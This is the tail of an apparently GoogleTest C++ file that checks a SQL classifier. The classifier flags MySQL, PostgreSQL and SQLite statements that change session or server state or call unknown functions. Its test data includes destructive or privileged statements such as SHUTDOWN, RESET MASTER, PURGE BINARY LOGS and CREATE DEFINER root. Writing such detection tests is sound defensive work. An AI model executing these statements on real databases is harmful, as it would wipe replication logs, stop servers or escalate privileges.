      {My, "SELECT @x := 1", "S"},
      {My, "SET GLOBAL max_connections = 1", "SV"},
      {My, "SET PERSIST max_connections = 1", "SV"},
      {My, "SET @@global.max_connections = 1", "SV"},
      {My, "FLUSH PRIVILEGES", "V"},
      {My, "RESET MASTER", "SV"},
      {My, "PURGE BINARY LOGS BEFORE NOW()", "V"},
      {My, "INSTALL SONAME 'ha_blackhole'", "V"},
      {My, "SHUTDOWN", "V"},
      {My, "CHANGE MASTER TO MASTER_HOST = 'x'", "V"},
      {My, "STOP SLAVE", "V"},
      {My, "CREATE DEFINER = `root`@`%` FUNCTION f() RETURNS INT RETURN 1", "V"},
      {My, "CREATE EVENT e ON SCHEDULE EVERY 1 HOUR DO SELECT 1", "V"},
      {My, "CREATE SERVER s FOREIGN DATA WRAPPER mysql OPTIONS (HOST 'x')", "V"},
      {My, "UPDATE t SET n = gl() WHERE id = 1", "U"},
      {My, "UPDATE t SET n = IFNULL(n, 0) + 1 WHERE id = 1", ""},
      {PG, "CREATE TABLE app.x (id int, price numeric(10,2), code varchar(8), at timestamp(3), b bit varying(4))", ""},
      {PG, "INSERT INTO app.t (n) VALUES (1)", ""},
      {PG, "INSERT INTO t (id, n) VALUES (1, 2) ON CONFLICT (id) DO UPDATE SET n = excluded.n", ""},
      {PG, "CREATE INDEX ON t (lower(name))", ""},
      {PG, "CREATE INDEX t_i ON app.t (n)", ""},
      {PG, "ALTER TABLE t ALTER COLUMN c TYPE varchar(20)", ""},
      {PG, "UPDATE t SET at = now() - interval '1 day', doc = jsonb_set(doc, '{a}', '1') WHERE id = 1", ""},
      {My, "CREATE TABLE x (id INT(11), ok TINYINT(1), big BIGINT(20) UNSIGNED, at DATETIME(6), "
           "kind ENUM('a', 'b'), flags SET('x', 'y'), raw BINARY(16), blob VARBINARY(255), d DOUBLE(8,2))", ""},
      {My, "INSERT INTO shop.t (n) VALUES (1)", ""},
      {My, "INSERT INTO t (id, n) VALUES (1, 2) ON DUPLICATE KEY UPDATE n = VALUES(n)", ""},
      {My, "UPDATE t SET at = DATE_ADD(NOW(), INTERVAL 1 DAY), s = TO_CHAR(NOW(), 'YYYY') WHERE id = 1", ""},
      {Lite, "PRAGMA foreign_keys = OFF", "S"},
      {Lite, "DETACH DATABASE x", "S"},
      {Lite, "UPDATE t SET n = anything(n) WHERE id = 1", ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.text);
    auto has = [&](char k) { return c.gates.find(k) != std::string::npos; };
    EXPECT_EQ(ChangesSession(c.flavor, c.text), has('S'));
    EXPECT_EQ(ChangesServer(c.flavor, c.text), has('V'));
    EXPECT_EQ(!UnknownCall(c.flavor, c.text).empty(), has('U')) << UnknownCall(c.flavor, c.text);
  }
}

}  // namespace
}  // namespace bexlune::sqltext
